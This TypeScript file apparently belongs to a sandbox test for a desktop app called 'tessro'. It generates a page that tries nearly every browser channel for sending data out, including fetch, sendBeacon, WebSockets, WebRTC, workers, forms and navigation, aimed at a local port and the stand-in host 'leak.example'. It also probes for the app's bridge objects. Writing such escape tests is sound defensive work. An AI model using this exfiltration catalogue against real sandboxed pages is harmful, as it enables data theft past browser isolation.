interface Ports {
  tcp: number
  udp: number
}

/**
 * Returns a page that tries every way out of a browser's page. It records what it has found, and when it has tried
 * everything.
 */
export function attackPage({ tcp, udp }: Ports): string {
  const http = `http://127.0.0.1:${tcp}`
  const host = "leak.example"

  const tags = [
    `<link rel="dns-prefetch" href="//dns-prefetch.${host}">`,
    `<link rel="preconnect" href="https://preconnect.${host}">`,
    `<link rel="preconnect" href="${http}">`,
    ...["prefetch", "modulepreload", "stylesheet", "icon", "manifest"].map(
      kind => `<link rel="${kind}" href="${http}/${kind}">`,
    ),
    `<link rel="preload" as="image" href="${http}/preload">`,
    `<script type="speculationrules">{
      "prefetch": [{ "urls": ["${http}/speculative"], "eagerness": "immediate" }],
      "prerender": [{ "urls": ["${http}/prerender"], "eagerness": "immediate" }]
    }</script>`,
    `<style>
      @import url("${http}/import");
      @font-face { font-family: far; src: url("${http}/font") }
      body { font-family: far; background: url("${http}/background") }
    </style>`,
    `<img src="${http}/image"><img src="//image.${host}/secret">`,
    `<video src="${http}/video" poster="${http}/poster"></video>`,
    `<object data="${http}/object"></object><embed src="${http}/embed"><iframe src="${http}/frame"></iframe>`,
    `<svg><image href="${http}/svg" /><use href="${http}/use#a" /></svg>`,
    `<form action="${http}/form"><input name="a" value="b"></form>`,
    // With a modifier key, a click opens these in a window past the frame's sandbox.
    `<form action="${http}/new-window" target="_blank"><button>Send</button></form>`,
    `<svg width="200" height="40"><a href="${http}/drawn-link"><text y="30">Drawn link</text></a></svg>`,
  ]

  /** Tried in the page, in frames within it and in a worker. PLACE becomes the name of that place. */
  const attempts = [
    `fetch("${http}/PLACE-fetch")`,
    `fetch("${http}/PLACE-post", { mode: "no-cors", method: "POST", body: "secret", keepalive: true })`,
    `fetch("https://fetch.PLACE.${host}/")`,
    `fetchLater("${http}/PLACE-later", { activateAfter: 0 })`,
    `navigator.sendBeacon("${http}/PLACE-beacon", "secret")`,
    `{ const request = new XMLHttpRequest(); request.open("GET", "${http}/PLACE-xhr"); request.send() }`,
    `new EventSource("${http}/PLACE-events")`,
    `new WebSocket("ws://127.0.0.1:${tcp}/PLACE-socket")`,
    `new WebSocket("wss://socket.PLACE.${host}/")`,
    `new WebSocket("wss://tessro-files.localhost:${tcp}/PLACE")`,
    `new WebSocketStream("ws://127.0.0.1:${tcp}/PLACE-stream")`,
    `new WebTransport("https://127.0.0.1:${udp}/")`,
    `new WebTransport("https://transport.PLACE.${host}/")`,
    `connect(RTCPeerConnection)`,
    `connect(webkitRTCPeerConnection)`,
    `connect(innerWindow().RTCPeerConnection)`,
    `innerWindow().fetch("${http}/PLACE-inner-fetch")`,
    `new Image().src = "${http}/PLACE-new-image"`,
    `import("${http}/PLACE-module")`,
    `importScripts("${http}/PLACE-import-scripts")`,
    `new Worker("${http}/PLACE-worker")`,
    `new SharedWorker("${http}/PLACE-shared-worker")`,
    `navigator.serviceWorker.register("${http}/PLACE-service-worker")`,
    `CSS.paintWorklet.addModule("${http}/PLACE-paint")`,
    `new AudioContext().audioWorklet.addModule("${http}/PLACE-audio")`,
    `new FontFace("x", "url(${http}/PLACE-font)").load()`,
    `navigator.credentials.get({ identity: { providers: [{ configURL: "${http}/PLACE-id", clientId: "a" }] } })`,
    `new PaymentRequest([{ supportedMethods: "${http}/PLACE-pay" }], { total: { label: "", amount: { currency: "EUR", value: "1" } } }).show()`,
    `add("a", { href: "${http}/PLACE-link", ping: "${http}/PLACE-ping" }).click()`,
    `add("a", { href: "${http}/PLACE-blank", target: "_blank" }).click()`,
    `add("a", { href: "${http}/PLACE-top", target: "_top" }).click()`,
    `add("a", { href: "${http}/PLACE-download", download: "a" }).click()`,
    `add("iframe", { src: "${http}/PLACE-new-frame" })`,
    `add("iframe", { src: "data:text/html,<script>location = '${http}/PLACE-data-frame'</" + "script>" })`,
    `add("link", { rel: "dns-prefetch", href: "//late.PLACE.${host}" })`,
    `add("link", { rel: "preconnect", href: "${http}" })`,
    `add("meta", { httpEquiv: "refresh", content: "0;url=${http}/PLACE-refresh" })`,
    `add("form", { action: "${http}/PLACE-post-form", method: "post" }).submit()`,
    `add("form", { action: "${http}/PLACE-window-form", target: "_blank" }).submit()`,
    `open("${http}/PLACE-open")`,
    `open("https://open.PLACE.${host}/")`,
    `open("about:blank").location = "${http}/PLACE-opened"`,
    `top.location = "${http}/PLACE-top-location"`,
    `parent.location.href = "${http}/PLACE-parent-location"`,
    `top.close()`,
    `location = "${http}/PLACE-location"`,
    `location = "https://location.PLACE.${host}/"`,
    `location = "mailto:someone@${host}"`,
  ]

  const script = `
    const add = (tag, properties) => document.body.appendChild(Object.assign(document.createElement(tag), properties))
    const innerWindow = () => add("iframe").contentWindow
    const connect = Connection => {
      const urls = ["stun:127.0.0.1:${udp}", "turn:127.0.0.1:${tcp}?transport=tcp"]
      const connection = new Connection({ iceServers: [{ urls, username: "a", credential: "b" }] })
      connection.createDataChannel("a")
      connection.createOffer().then(offer => connection.setLocalDescription(offer))
    }
    const attack = place => {
      for (const attempt of ${JSON.stringify(attempts).replaceAll("</", "<\\/")}) {
        try { Promise.resolve(eval(attempt.replaceAll("PLACE", place))).catch(() => {}) } catch {}
      }
    }`

  return `<!doctype html><meta charset="utf-8"><h1>Still here</h1>${tags.join("\n")}<script>${script}
    const script = ${JSON.stringify(script).replaceAll("</", "<\\/")}
    const finish = state => setTimeout(() => { document.body.dataset.state = state }, 1000)
    const isThere = name => [window, parent, top].some(place => { try { return name in place } catch {} })
    onload = () => {
      const names = ["tessro", "desktopBridge", "tessroPageBinding", "tessroShellBinding"]
      document.body.dataset.found = names.filter(isThere)
      const inFrame = place => "<body><script>" + script + "; attack('" + place + "')<\\/script>"
      add("iframe", { srcdoc: inFrame("srcdoc") })
      add("iframe", { src: URL.createObjectURL(new Blob([inFrame("blob")], { type: "text/html" })) })
      add("iframe", { src: "data:text/html," + encodeURIComponent(inFrame("data")) })
      const work = URL.createObjectURL(new Blob([script, "; attack('work'); postMessage('done')"]))
      new Worker(work).onmessage = () => { document.body.dataset.worker = "ran" }
      try { new SharedWorker(work) } catch {}
      attack("page")
      finish("tried")
    }
    // With the user's own click a page may do more.
    onclick = event => {
      if (!event.isTrusted) return
      attack("click")
      finish("tried after a click")
    }
  </script>`
}
